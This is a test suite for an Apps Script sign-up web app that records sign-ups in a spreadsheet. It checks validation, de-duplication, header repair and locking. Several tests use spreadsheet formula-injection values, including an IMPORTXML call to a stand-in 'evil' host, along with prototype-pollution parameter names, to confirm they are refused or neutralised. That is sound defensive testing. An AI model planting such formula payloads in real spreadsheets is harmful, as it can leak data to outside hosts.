// The sign-up web app: its rules as a table, and the very file that Apps Script runs, loaded in
// a vm context with stand-ins of the Apps Script services.
import assert from 'node:assert/strict';
import { describe, it } from 'node:test';

import { ScriptProjectStandIn, SpreadsheetStandIn } from './appsScriptStandIns.ts';
import { scriptIn } from './scriptRuns.ts';
import { EMAIL_CASES } from './emailCases.ts';
import { trimEmail } from '../src/signUp/values.ts';
import { guardCell, HEADER, recordSignUp, shownText, type RequestParameters } from './src/signups.ts';

const good = { email: 'ann@mail.com', token: 'fcm-token', timestamp: '2020-05-04 09:07:03.120', consent: 'yes' };
const request = (parameter: Record<string, string | undefined>): RequestParameters => ({
  parameter,
  parameters: Object.fromEntries(Object.entries(parameter).map(([key, value]) => [key, value === undefined ? [] : [value]])),
});

// A sheet of the rules' own, holding rows as the sheet shows them.
function memorySheet(rows: string[][] = []) {
  const appended: string[][] = [];
  return {
    appended,
    holds: (email: string, timestamp: string) =>
      [...rows, ...appended.map((cells) => cells.map(shownText))].some((row) => row[1] === email && row[3] === timestamp),
    append: (cells: string[]) => void appended.push(cells),
  };
}

describe('the sign-up rules', () => {
  const at = '2020-05-04T07:07:04.000Z';
  for (const [name, parameter, reply, row] of [
    ['a good sign-up', good, { status: 'SUCCESS' }, [at, 'ann@mail.com', 'fcm-token', '2020-05-04 09:07:03.120', 'yes']],
    ['an empty token, microseconds', { ...good, token: '', timestamp: '2020-05-04 09:07:03.120045' }, { status: 'SUCCESS' }, [at, 'ann@mail.com', '', '2020-05-04 09:07:03.120045', 'yes']],
    ['a 254-character email', { ...good, email: `${'a'.repeat(245)}@mail.com` }, { status: 'SUCCESS' }, undefined],
    ['a 255-character email', { ...good, email: `${'a'.repeat(246)}@mail.com` }, { status: 'ERROR', message: 'email is longer than 254 characters' }, null],
    ['no email', { ...good, email: undefined }, { status: 'ERROR', message: 'email is missing' }, null],
    ['an empty email', { ...good, email: '' }, { status: 'ERROR', message: 'email is missing' }, null],
    ['a control character in the email', { ...good, email: 'a\nb@mail.com' }, { status: 'ERROR', message: 'email holds a control character' }, null],
    ['an email of only white space', { ...good, email: ' \t\u3000' }, { status: 'ERROR', message: 'email is only white space' }, null],
    ['a leading space, as a caller other than the app sends it', { ...good, email: ' ann@mail.com' }, { status: 'SUCCESS' }, [at, ' ann@mail.com', 'fcm-token', '2020-05-04 09:07:03.120', 'yes']],
    ['a 4,097-character token', { ...good, token: 't'.repeat(4097) }, { status: 'ERROR', message: 'token is longer than 4096 characters' }, null],
    ['a timestamp of another form', { ...good, timestamp: '2020-05-04T09:07:03Z' }, { status: 'ERROR', message: 'timestamp is not a local time of the form 2020-05-04 09:07:03.120' }, null],
    ...['2020-13-04 09:07:03.120', '2021-02-31 09:07:03.120', '2021-02-29 09:07:03.120', '1900-02-29 09:07:03.120', '2021-04-31 09:07:03.120', '2020-00-04 09:07:03.120', '2020-05-00 09:07:03.120', '0000-05-04 09:07:03.120', '2020-05-04 24:00:00.000', '2020-05-04 09:60:03.120', '2020-05-04 09:07:60.120'].map(
      (timestamp) => [`the impossible time ${timestamp}`, { ...good, timestamp }, { status: 'ERROR', message: 'timestamp is not a local time of the form 2020-05-04 09:07:03.120' }, null] as const,
    ),
    ...['2020-02-29 23:59:59.999', '2000-02-29 00:00:00.000', '0001-01-01 00:00:00.000', '9999-12-31 23:59:59.999999'].map(
      (timestamp) => [`the possible time ${timestamp}`, { ...good, timestamp }, { status: 'SUCCESS' }, undefined] as const,
    ),
    ['a token that starts with a formula character', { ...good, token: '=1+1' }, { status: 'ERROR', message: 'token starts with a character that a spreadsheet runs' }, null],
    ['consent other than yes', { ...good, consent: 'YES' }, { status: 'ERROR', message: 'consent must be "yes"' }, null],
    ['formula-like values', { ...good, email: '=HYPERLINK("http://x","y")@a.b' }, { status: 'ERROR', message: 'email starts with a character that a spreadsheet runs' }, null],
    ['a formula-like value behind an apostrophe', { ...good, email: "'=HYPERLINK(1)@a.b", token: "'+1" }, { status: 'SUCCESS' }, [at, `''=HYPERLINK(1)@a.b`, "''+1", '2020-05-04 09:07:03.120', 'yes']],
    ['an email that starts with @, - or an apostrophe', { ...good, email: "'@-x@y.z" }, { status: 'SUCCESS' }, [at, "''@-x@y.z", 'fcm-token', '2020-05-04 09:07:03.120', 'yes']],
    ['a tab or a carriage return first', { ...good, token: '\ttoken' }, { status: 'ERROR', message: 'token holds a control character' }, null],
  ] as const) {
    it(`answers ${name}`, () => {
      const sheet = memorySheet();
      assert.deepEqual(recordSignUp(request(parameter), sheet, at), reply);
      if (row === null) assert.deepEqual(sheet.appended, []);
      else assert.equal(sheet.appended.length, 1);
      if (row) assert.deepEqual(sheet.appended[0], row);
    });
  }

  it('guards every cell start that a spreadsheet runs, and shows the exact text again', () => {
    for (const text of ['=1+1', '+1', '-1', '@SUM(A1)', '\tx', '\rx', "'x", 'plain', '']) {
      assert.equal(shownText(guardCell(text)), text);
      assert.equal(/^[=+\-@\t\r]/.test(guardCell(text)), false, text);
    }
  });

  it('adds no second row for the same email and timestamp, and one for a new timestamp', () => {
    const sheet = memorySheet();
    recordSignUp(request(good), sheet, 'a');
    assert.deepEqual(recordSignUp(request(good), sheet, 'b'), { status: 'SUCCESS' });
    assert.equal(sheet.appended.length, 1);
    recordSignUp(request({ ...good, timestamp: '2020-05-04 09:07:04.000' }), sheet, 'c');
    assert.equal(sheet.appended.length, 2);
    // A formula-like email is a double too, as the sheet shows it.
    const formula = { ...good, email: "'=x@y.z" };
    recordSignUp(request(formula), sheet, 'd');
    recordSignUp(request(formula), sheet, 'e');
    assert.equal(sheet.appended.length, 3);
  });

  for (const { name, typed, kept, refused } of EMAIL_CASES) {
    it(`keeps or refuses an email as the app sends it: ${name}`, () => {
      const sheet = memorySheet();
      const reply = recordSignUp(request({ ...good, email: trimEmail(typed) }), sheet, at);
      if (kept !== undefined) {
        assert.deepEqual(reply, { status: 'SUCCESS' });
        assert.equal(shownText(sheet.appended[0][1]), kept);
      } else {
        assert.deepEqual(reply, { status: 'ERROR', message: refused });
        assert.deepEqual(sheet.appended, []);
      }
    });
  }

  it('takes parameters named as the properties of every object as ordinary ones', () => {
    const names = ['__proto__', 'constructor', 'toString', 'hasOwnProperty', 'valueOf'];
    const parameter: Record<string, string> = Object.create(null);
    const parameters: Record<string, string[]> = Object.create(null);
    for (const name of names) {
      parameter[name] = 'x';
      parameters[name] = ['x', 'y'];
    }
    const sheet = memorySheet();
    assert.deepEqual(recordSignUp({ parameter: { ...parameter, ...good }, parameters }, sheet, at), { status: 'SUCCESS' });
    assert.equal(sheet.appended.length, 1);
    // Without its own email, a request is refused for that, whatever Object.prototype holds.
    assert.deepEqual(recordSignUp({ parameter: {}, parameters: {} }, sheet, at), { status: 'ERROR', message: 'email is missing' });
  });

  it('refuses a parameter given twice', () => {
    const twice: RequestParameters = { parameter: good, parameters: { email: ['ann@mail.com', 'eve@mail.com'] } };
    assert.deepEqual(recordSignUp(twice, memorySheet(), 'a'), { status: 'ERROR', message: 'email is given more than once' });
  });
});

describe('the built Apps Script file', () => {
  function load(options: ConstructorParameters<typeof ScriptProjectStandIn>[0]) {
    const project = new ScriptProjectStandIn(options);
    const { run, errors } = scriptIn(project);
    const doGet = (parameter: Record<string, string | undefined>) => {
      const output = run('doGet', [request(parameter)]);
      assert.equal(output.getMimeType(), 'JSON');
      return JSON.parse(output.getContent());
    };
    const lock = {
      get waits() {
        return project.lockWaits;
      },
      get releases() {
        return project.lockReleases;
      },
    };
    return { doGet, lock, errors, project, run };
  }

  const signUps = (book: SpreadsheetStandIn) => book.getSheetByName('Sign-ups')!;
  const shownRows = (book: SpreadsheetStandIn) => signUps(book).cells.map((row) => Array.from(row, (cell) => cell?.shown ?? ''));

  it('appends a row with a header to a new sheet of the bound spreadsheet, as plain text', () => {
    const book = new SpreadsheetStandIn();
    const { doGet, lock } = load({ bound: book });
    assert.deepEqual(doGet(good), { status: 'SUCCESS' });
    const shown = shownRows(book);
    assert.deepEqual(shown[0], [...HEADER, 'Key']);
    assert.match(shown[1][0], /^\d{4}-\d{2}-\d{2}T/);
    assert.deepEqual(shown[1].slice(1), ['ann@mail.com', 'fcm-token', '2020-05-04 09:07:03.120', 'yes', '2020-05-04 09:07:03.120 ann@mail.com']);
    assert.ok(signUps(book).cells[1].every((cell) => cell.plainText));
    assert.deepEqual(lock.waits, [10000]);
    assert.equal(lock.releases, 1);
  });

  it('never runs a formula and shows the exact text', () => {
    const book = new SpreadsheetStandIn();
    const { doGet } = load({ bound: book });
    assert.deepEqual(doGet({ ...good, email: '=IMPORTXML("http://evil","//a")@x.y' }).status, 'ERROR');
    doGet({ ...good, email: `'=IMPORTXML("http://evil","//a")@x.y` });
    const [row] = signUps(book).cells.slice(1);
    assert.ok(row.every((cell) => cell.formula === undefined));
    assert.equal(row[1].shown, `'=IMPORTXML("http://evil","//a")@x.y`);
  });

  it('answers a resend with the same values without a second row, and one that differs in case with one', () => {
    const book = new SpreadsheetStandIn();
    const { doGet } = load({ bound: book });
    doGet(good);
    assert.deepEqual(doGet(good), { status: 'SUCCESS' });
    assert.equal(signUps(book).getLastRow(), 2);
    doGet({ ...good, email: 'Ann@mail.com' });
    assert.equal(signUps(book).getLastRow(), 3);
  });

  it('reads no more cells for a sign-up at 100,000 rows than at 10', () => {
    const cellsReadAt = (rows: number) => {
      const book = new SpreadsheetStandIn();
      const existing = Array.from({ length: rows }, (_, i) => {
        const timestamp = `2020-05-04 09:07:03.${String(i % 1000).padStart(3, '0')}${String(Math.floor(i / 1000)).padStart(3, '0')}`;
        return ['2020-05-04T07:07:04.000Z', `user${i}@mail.com`, 't', timestamp, 'yes', `${timestamp} user${i}@mail.com`];
      });
      book.insertSheet('Sign-ups').fill([[...HEADER, 'Key'], ...existing]);
      const { doGet } = load({ bound: book });
      const before = signUps(book).cellsRead;
      // One new sign-up and one resend of a row near the end.
      assert.deepEqual(doGet({ ...good, timestamp: '2021-01-01 00:00:00.000' }), { status: 'SUCCESS' });
      const last = existing.at(-1)!;
      assert.deepEqual(doGet({ ...good, email: last[1], timestamp: last[3] }), { status: 'SUCCESS' });
      assert.equal(signUps(book).getLastRow(), rows + 2);
      return signUps(book).cellsRead - before;
    };
    const small = cellsReadAt(10);
    assert.equal(cellsReadAt(100_000), small);
    // Only the header row, once per request.
    assert.equal(small, 2 * 6);
  });

  it('fills the key column once for the rows of a sheet made before it, and finds their resends', () => {
    const book = new SpreadsheetStandIn();
    book.insertSheet('Sign-ups').fill([HEADER, ['2020-05-04T07:07:04.000Z', 'ann@mail.com', 't', '2020-05-04 09:07:03.120', 'yes']]);
    const { doGet } = load({ bound: book });
    assert.deepEqual(doGet(good), { status: 'SUCCESS' });
    assert.deepEqual(shownRows(book).map((row) => row.slice(1, 2).concat(row.slice(5))), [
      ['Email', 'Key'],
      ['ann@mail.com', '2020-05-04 09:07:03.120 ann@mail.com'],
    ]);
    const read = signUps(book).cellsRead;
    doGet({ ...good, timestamp: '2020-05-04 09:07:04.000' });
    assert.equal(signUps(book).cellsRead - read, 6);
    assert.equal(signUps(book).getLastRow(), 3);
  });

  it('keeps a header that starts with the columns: an owner\'s column stays, a missing one is added at its end, never a second header', () => {
    const book = new SpreadsheetStandIn();
    book.insertSheet('Sign-ups').fill([[...HEADER, 'Notes'], ['2020-05-04T07:07:04.000Z', 'old@mail.com', 't', '2020-05-04 09:07:03.120', 'yes', 'called back']]);
    const { doGet } = load({ bound: book });
    doGet(good);
    doGet(good);
    const shown = shownRows(book);
    assert.deepEqual(shown[0], [...HEADER, 'Notes', 'Key']);
    assert.deepEqual(shown.slice(1).map((row) => [row[1], row[5], row[6]]), [
      ['old@mail.com', 'called back', '2020-05-04 09:07:03.120 old@mail.com'],
      ['ann@mail.com', '', '2020-05-04 09:07:03.120 ann@mail.com'],
    ]);

    // A header of the first columns only gets the rest after them.
    const short = new SpreadsheetStandIn();
    short.insertSheet('Sign-ups').fill([['Received at', 'Email', 'Token']]);
    load({ bound: short }).doGet(good);
    assert.deepEqual(shownRows(short).map((row) => row.slice(0, 6)), [
      [...HEADER, 'Key'],
      [shownRows(short)[1][0], 'ann@mail.com', 'fcm-token', '2020-05-04 09:07:03.120', 'yes', '2020-05-04 09:07:03.120 ann@mail.com'],
    ]);
  });

  it('refuses a sign-up with retry, writing nothing, when row 1 is no header over data, and logs what to do', () => {
    for (const [name, rows] of [
      ['rows without a header', [['old', 'x@y.z', '', '', '']]],
      ['a title row above the header', [['Brivet sign-ups'], [...HEADER, 'Key'], ['2020-05-04T07:07:04.000Z', 'x@y.z', 't', '2020-05-04 09:07:03.120', 'yes', 'k']]],
      ['every header cell renamed', [['When', 'Mail', 'Push', 'Time', 'OK', 'Id', 'Notes'], ['2020-05-04T07:07:04.000Z', 'x@y.z', 't', '2020-05-04 09:07:03.120', 'yes', 'k', 'called']]],
    ] as const) {
      const book = new SpreadsheetStandIn();
      book.insertSheet('Sign-ups').fill(rows.map((row) => [...row]));
      const before = JSON.stringify(shownRows(book));
      const { doGet, errors } = load({ bound: book });
      assert.deepEqual(doGet(good), { status: 'ERROR', message: 'the sign-up could not be kept now: try again later', retry: true }, name);
      assert.equal(JSON.stringify(shownRows(book)), before, name);
      assert.equal(errors.length, 1, name);
      assert.match(String(errors[0][1]), /row 1 of the sheet "Sign-ups" is not its header.*Nothing was written/, name);
    }
  });

  describe('a header the owner changed', () => {
    const old = ['2020-05-04T07:07:04.000Z', 'old@mail.com', 't', '2020-05-04 09:07:03.120', 'yes', '2020-05-04 09:07:03.120 old@mail.com'];
    for (const { name, header, row, expectedHeader, newRow } of [
      {
        name: 'the first two cells renamed: new Received at and Email columns after the last used one, the owner\'s Notes kept',
        header: ['When', 'Mail', 'Token', 'Timestamp', 'Consent', 'Key', 'Notes'],
        row: [...old, 'called back'],
        expectedHeader: ['When', 'Mail', 'Token', 'Timestamp', 'Consent', 'Key', 'Notes', 'Received at', 'Email'],
        newRow: (at: string) => ['', '', 'fcm-token', '2020-05-04 09:07:03.120', 'yes', '2020-05-04 09:07:03.120 ann@mail.com', '', at, 'ann@mail.com'],
      },
      {
        name: 'columns moved and renamed in another case: found by their names',
        header: ['email ', 'Notes', 'TOKEN', 'key', 'Consent', 'Timestamp', 'received at'],
        row: ['old@mail.com', 'called back', 't', '2020-05-04 09:07:03.120 old@mail.com', 'yes', '2020-05-04 09:07:03.120', '2020-05-04T07:07:04.000Z'],
        expectedHeader: ['email ', 'Notes', 'TOKEN', 'key', 'Consent', 'Timestamp', 'received at'],
        newRow: (at: string) => ['ann@mail.com', '', 'fcm-token', '2020-05-04 09:07:03.120 ann@mail.com', 'yes', '2020-05-04 09:07:03.120', at],
      },
      {
        name: 'a blank header cell over the owner\'s data at the end: the Key column goes after that data, never over it',
        header: [...HEADER, ''],
        row: [...old.slice(0, 5), 'owner\'s note'],
        expectedHeader: [...HEADER, '', 'Key'],
        newRow: (at: string) => [at, 'ann@mail.com', 'fcm-token', '2020-05-04 09:07:03.120', 'yes', '', '2020-05-04 09:07:03.120 ann@mail.com'],
      },
    ]) {
      it(`keeps every owner's cell: ${name}`, () => {
        const book = new SpreadsheetStandIn();
        book.insertSheet('Sign-ups').fill([header, row]);
        const { doGet, errors } = load({ bound: book });
        assert.deepEqual(doGet(good), { status: 'SUCCESS' });
        assert.deepEqual(errors, []);
        const shown = shownRows(book);
        assert.deepEqual(shown[0], expectedHeader);
        // The old row keeps every cell it had.
        assert.deepEqual(shown[1].slice(0, row.length), row);
        assert.deepEqual(shown[2], newRow(shown[2][shown[0].findIndex((cell) => /^received at$/i.test(cell.trim()))]));
        // A resend is found in the key column wherever it stands.
        assert.deepEqual(doGet(good), { status: 'SUCCESS' });
        assert.equal(signUps(book).getLastRow(), 3);
      });
    }
  });

  describe('a sheet whose grid is full', () => {
    const signUp = (i: number) => ({ ...good, email: `user${i}@mail.com`, timestamp: `2020-05-04 09:07:03.${String(i).padStart(3, '0').slice(-3)}${String(Math.floor(i / 1000) + 1).padStart(3, '0')}` });
    const emails = (book: SpreadsheetStandIn) => shownRows(book).slice(1).map((row) => row[1]);

    it('grows a new sheet of 1,000 rows for the 1,005 sign-ups it keeps, each once, and finds resends past its first end', () => {
      const book = new SpreadsheetStandIn();
      const { doGet, errors } = load({ bound: book });
      const sent = Array.from({ length: 1005 }, (_, i) => signUp(i));
      for (const parameter of sent) assert.deepEqual(doGet(parameter), { status: 'SUCCESS' });
      assert.deepEqual(errors, []);
      const sheet = signUps(book);
      assert.equal(sheet.getLastRow(), 1006);
      assert.ok(sheet.getMaxRows() >= 1006);
      assert.deepEqual(emails(book), sent.map((parameter) => parameter.email));
      // Sheet rows 3 and 1,004 (the second and the 1,003rd sign-up) sent again add nothing.
      for (const row of [3, 1004]) assert.deepEqual(doGet(sent[row - 2]), { status: 'SUCCESS' });
      assert.equal(sheet.getLastRow(), 1006);
    });

    it('adds the key column past column Z when an owner\'s columns take A to Z, and leaves them where they are', () => {
      const book = new SpreadsheetStandIn();
      const owners = Array.from({ length: 26 - HEADER.length }, (_, i) => `Note ${i + 1}`);
      const sheet = book.insertSheet('Sign-ups');
      sheet.fill([[...HEADER, ...owners], ['2020-05-04T07:07:04.000Z', 'old@mail.com', 't', '2020-05-04 09:07:03.120', 'yes', ...owners.map((name) => `${name} of old`)]]);
      assert.equal(sheet.getMaxColumns(), 26);
      const { doGet, errors } = load({ bound: book });
      assert.deepEqual(doGet(good), { status: 'SUCCESS' });
      assert.deepEqual(errors, []);
      const shown = shownRows(book);
      assert.deepEqual(shown[0], [...HEADER, ...owners, 'Key']);
      assert.deepEqual(shown[1].slice(5), [...owners.map((name) => `${name} of old`), '2020-05-04 09:07:03.120 old@mail.com']);
      assert.deepEqual([shown[2][1], shown[2][26]], ['ann@mail.com', '2020-05-04 09:07:03.120 ann@mail.com']);
      assert.equal(sheet.getMaxColumns(), 27);
      // The old row sent again is found by its new key.
      assert.deepEqual(doGet({ ...good, email: 'old@mail.com' }), { status: 'SUCCESS' });
      assert.equal(sheet.getLastRow(), 3);
    });

    it('keeps sign-ups past the end of a 999-row sheet of the first web app, which had no key column', () => {
      const book = new SpreadsheetStandIn();
      const sheet = book.insertSheet('Sign-ups');
      const old = Array.from({ length: 998 }, (_, i) => signUp(i));
      sheet.getRange(1, 1, 999, HEADER.length).setValues([HEADER, ...old.map((parameter) => ['2020-05-04T07:07:04.000Z', `'${parameter.email}`, `'${parameter.token}`, `'${parameter.timestamp}`, `'${parameter.consent}`])]);
      assert.deepEqual([sheet.getLastRow(), sheet.getMaxRows()], [999, 1000]);
      const { doGet, errors } = load({ bound: book });
      const fresh = Array.from({ length: 5 }, (_, i) => signUp(2000 + i));
      for (const parameter of fresh) assert.deepEqual(doGet(parameter), { status: 'SUCCESS' });
      assert.deepEqual(errors, []);
      assert.equal(sheet.getLastRow(), 1004);
      assert.deepEqual(emails(book), [...old, ...fresh].map((parameter) => parameter.email));
      assert.equal(shownRows(book)[1003][5], `${fresh[4].timestamp} ${fresh[4].email}`);
      // Sheet rows 3 (kept by the first web app) and 1,004 (kept after the grid grew) sent again.
      for (const parameter of [old[1], fresh[4]]) assert.deepEqual(doGet(parameter), { status: 'SUCCESS' });
      assert.equal(sheet.getLastRow(), 1004);
    });

    it('has stand-ins that hold an execution\'s writes back until it flushes, reads, or ends, and lose them when it dies', () => {
      const book = new SpreadsheetStandIn();
      const sheet = book.insertSheet('Sign-ups');
      const project = new ScriptProjectStandIn({ bound: book });
      const [first, second] = [project.execution(), project.execution()];
      const write = (execution: typeof first, row: number, text: string) =>
        execution.services.SpreadsheetApp.getActiveSpreadsheet()!.getSheetByName('Sign-ups')!.getRange(row, 1).setValues([[text]]);
      const seenBy = (execution: typeof first) => execution.services.SpreadsheetApp.getActiveSpreadsheet()!.getSheetByName('Sign-ups')!.getLastRow();
      write(first, 1, 'a');
      assert.equal(seenBy(second), 0);
      assert.equal(sheet.getLastRow(), 0);
      // Its own read applies its writes first.
      assert.equal(seenBy(first), 1);
      assert.equal(seenBy(second), 1);
      write(first, 2, 'b');
      first.services.SpreadsheetApp.flush();
      assert.equal(seenBy(second), 2);
      write(first, 3, 'c');
      first.end();
      assert.equal(sheet.getLastRow(), 3);
      const dying = project.execution();
      write(dying, 4, 'd');
      assert.throws(() => dying.die(), /Exceeded maximum execution time/);
      dying.end();
      assert.equal(sheet.getLastRow(), 3);
      assert.throws(() => seenBy(dying), /Exceeded maximum execution time/);
    });

    it('has stand-ins that refuse a range outside the grid, as Sheets does', () => {
      const sheet = new SpreadsheetStandIn().insertSheet('Sign-ups');
      for (const [row, column, rows, columns] of [[1001, 1, 1, 1], [1, 27, 1, 1], [1000, 1, 2, 1], [0, 1, 1, 1]]) {
        assert.throws(() => sheet.getRange(row, column, rows, columns), /outside the dimensions of the sheet/);
      }
      sheet.insertRowsAfter(1000, 1).insertColumnsAfter(26, 1);
      assert.doesNotThrow(() => sheet.getRange(1001, 27, 1, 1).setValues([['x']]));
    });
  });

  it('keeps two sign-ups in two rows when the second takes the lock the moment the first lets it go', () => {
    const book = new SpreadsheetStandIn();
    book.insertSheet('Sign-ups').fill([[...HEADER, 'Key']]);
    const { doGet, project, errors } = load({ bound: book });
    const bob = { ...good, email: 'bob@mail.com' };
    let second: unknown;
    // Apps Script holds the first execution's writes back until it flushes or ends.
    project.onLockRelease = () => {
      project.onLockRelease = undefined;
      second = doGet(bob);
    };
    assert.deepEqual(doGet(good), { status: 'SUCCESS' });
    assert.deepEqual(second, { status: 'SUCCESS' });
    assert.deepEqual(errors, []);
    assert.deepEqual(shownRows(book).slice(1).map((row) => row[1]), ['ann@mail.com', 'bob@mail.com']);
  });

  it('uses the spreadsheet named by SIGNUPS_SHEET_ID', () => {
    const book = new SpreadsheetStandIn();
    const { doGet } = load({ bound: null, byId: { 'sheet-1': book }, properties: { SIGNUPS_SHEET_ID: 'sheet-1' } });
    assert.deepEqual(doGet(good), { status: 'SUCCESS' });
    assert.equal(signUps(book).getLastRow(), 2);
  });

  it('answers ERROR with retry when it could not keep a good sign-up, naming no cause, and logs the detail', () => {
    const failing = new SpreadsheetStandIn();
    failing.insertSheet('Sign-ups').failWrites = true;
    for (const [name, options] of [
      ['no spreadsheet', { bound: null }],
      ['an unknown SIGNUPS_SHEET_ID', { bound: null, properties: { SIGNUPS_SHEET_ID: 'gone' } }],
      ['a write that throws', { bound: failing }],
    ] as const) {
      const { doGet, errors, lock } = load(options);
      const reply = doGet(good);
      assert.deepEqual(reply, { status: 'ERROR', message: 'the sign-up could not be kept now: try again later', retry: true }, name);
      assert.doesNotMatch(reply.message, /SIGNUPS_SHEET_ID|openById|spreadsheet|Service|Error/, name);
      assert.equal(errors.length, 1, name);
      assert.match(String(errors[0][1]), /no spreadsheet|openById|Service Spreadsheets failed/, name);
      assert.equal(lock.releases, 1, name);
    }
    // The lock busy for the whole wait: the same reply, and its cause logged.
    const book = new SpreadsheetStandIn();
    const busy = load({ bound: book, lockFree: false });
    assert.deepEqual(busy.doGet(good), { status: 'ERROR', message: 'the sign-up could not be kept now: try again later', retry: true });
    assert.equal(book.getSheetByName('Sign-ups'), null);
    assert.equal(busy.lock.releases, 0);
    assert.equal(busy.errors.length, 1);
    assert.match(String(busy.errors[0][0]), /^Could not keep a sign-up: the script lock stayed busy for 10 s/);
  });

  it('answers a refusal of the request without retry, touching no spreadsheet', () => {
    const book = new SpreadsheetStandIn();
    const { doGet } = load({ bound: book });
    for (const [parameter, message] of [
      [{}, 'email is missing'],
      [{ ...good, consent: 'no' }, 'consent must be "yes"'],
      [{ ...good, email: 'a'.repeat(300) }, 'email is longer than 254 characters'],
      [{ ...good, timestamp: '2021-02-31 09:07:03.120' }, 'timestamp is not a local time of the form 2020-05-04 09:07:03.120'],
      [{ ...good, token: '@x' }, 'token starts with a character that a spreadsheet runs'],
    ] as const) {
      assert.deepEqual(doGet(parameter), { status: 'ERROR', message });
    }
    assert.equal(book.getSheetByName('Sign-ups'), null);
  });

  it('takes __proto__, constructor and toString as ordinary parameter names', () => {
    const book = new SpreadsheetStandIn();
    const { doGet } = load({ bound: book });
    assert.deepEqual(doGet({ ...good, ...JSON.parse('{"__proto__":"x","constructor":"y","toString":"z"}') }), { status: 'SUCCESS' });
    assert.equal(signUps(book).getLastRow(), 2);
  });
});
